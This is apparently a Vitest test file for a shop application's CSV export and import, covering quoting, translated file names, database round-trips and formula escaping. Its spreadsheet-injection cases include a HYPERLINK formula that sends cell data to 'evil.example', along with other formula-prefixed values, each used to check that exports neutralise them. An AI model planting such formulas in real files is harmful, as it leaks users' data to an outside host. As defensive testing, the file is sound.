import { beforeEach, describe, expect, it } from 'vitest';
import { setLang } from '../i18n/index.js';
import { doc } from '../model/index.js';
import { parseCsv } from './csv.js';
import { dbCsv, expCsv, headerCsv, tplCsv } from './csv-file.js';
import { linkExchange } from './links.js';
import { MAP, mapGo, setMapperRedraw, showMapper } from './mapper.js';
import { readSheetFile } from './spreadsheet-file.js';
import { catchDownloads, keepSaves, makeDoc, until, type Offered } from './test-doc.js';

/** Values a shop keeps: accents, semicolons, commas, quotes, line breaks. */
const PRODUCTS = [
  { Nom: 'Vis à bois', Prix: '12.50', 'a;b': '4006381333931' },
  { Nom: 'Écrou "papillon"\nlaiton', Prix: '3,25', 'a;b': 'x;y' },
  { Nom: 'Clou; 5 cm', Prix: '', 'a;b': '"' },
  { Nom: 'Ligne 1\nLigne 2\nLigne 3', Prix: '0', 'a;b': 'é, è; à' },
  { Nom: '=HYPERLINK("http://x.example")', Prix: '-1', 'a;b': "'@x" },
];

beforeEach(async () => {
  setLang('en');
  await keepSaves();
  linkExchange({ refreshAll: () => undefined });
  setMapperRedraw(() => undefined);
});

describe('CSV files', () => {
  it('header file: BOM, the field names joined by ";", quoted where needed, CR LF', () => {
    expect(headerCsv(['Nom', 'Prix', 'a;b'])).toBe('\ufeffNom;Prix;"a;b"\r\n');
    expect(headerCsv(['say "hi"', 'deux\nlignes'])).toBe('\ufeff"say ""hi""";"deux\nlignes"\r\n');
    // A plain split would give four pieces; the quotes keep "a;b" whole, and the reader drops the
    // byte order mark before "Nom".
    expect(parseCsv(headerCsv(['Nom', 'Prix', 'a;b']))).toEqual([['Nom', 'Prix', 'a;b']]);
  });

  it('offers both files under their names in the current language', async () => {
    const offered: Offered[] = [];
    const stop = catchDownloads(offered);
    try {
      makeDoc([{ elements: [] }], ['Nom', 'Prix', 'a;b']);
      tplCsv();
      // The file name is translated at the moment of saving, so the first file keeps its English
      // name and the second gets a French one.
      setLang('fr');
      expCsv();
      await until(() => offered.length === 2);
    } finally {
      stop();
    }
    expect(offered.map((o) => [o.name, o.type.split(';')[0]])).toEqual([
      ['import-template.csv', 'text/csv'],
      ['base-de-produits.csv', 'text/csv'],
    ]);
    expect(offered[0].text).toBe('\ufeffNom;Prix;"a;b"\r\n');
  });

  it('export, delete the products, import the file: the same database', async () => {
    makeDoc([{ elements: [] }], ['Nom', 'Prix', 'a;b']);
    // Each value map is copied so that nothing done to the rows can alter the expected PRODUCTS.
    for (const [i, v] of PRODUCTS.entries()) doc().db.rows.push({ id: `p${i}`, v: { ...v }, qty: 1 });
    const file = new File([dbCsv()], 'base-de-produits.csv');
    // Index 0 is the header and 1 the first product. Splitting on CR LF is possible because the
    // values contain only bare LF.
    expect(dbCsv().split('\r\n')[2]).toBe('"Écrou ""papillon""\nlaiton";3,25;"x;y"');
    doc().db.rows.length = 0;
    showMapper(await readSheetFile(file));
    expect(MAP.choice).toEqual([0, 1, 2]);
    await mapGo();
    expect(doc().db.fields).toEqual(['Nom', 'Prix', 'a;b']);
    expect(doc().db.rows.map((p) => p.v)).toEqual(PRODUCTS);
  });
});

describe('values a spreadsheet would run', () => {
  const CASES: Array<[string, string]> = [
    ['=HYPERLINK("http://evil.example/?"&A1;"Prix")', `"'=HYPERLINK(""http://evil.example/?""&A1;""Prix"")"`],
    ['+33 1 23 45', "'+33 1 23 45"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    ["'=already marked", "''=already marked"],
    ['-12.50', '-12.50'],
    ["l'été", "l'été"],
    ["'quoted'", "'quoted'"],
  ];

  it.each(CASES)('%j is written %j', (value, written) => {
    makeDoc([{ elements: [] }], ['Nom']);
    doc().db.rows.push({ id: 'p', v: { Nom: value }, qty: 1 });
    expect(dbCsv().split('\r\n')[1]).toBe(written);
    expect(parseCsv(dbCsv())[1]).toEqual([value]);
  });

  it('field names are written the same way, and read back unchanged', () => {
    expect(headerCsv(['=cmd', 'Prix'])).toBe("\ufeff'=cmd;Prix\r\n");
    expect(parseCsv(headerCsv(['=cmd', 'Prix']))).toEqual([['=cmd', 'Prix']]);
  });
});
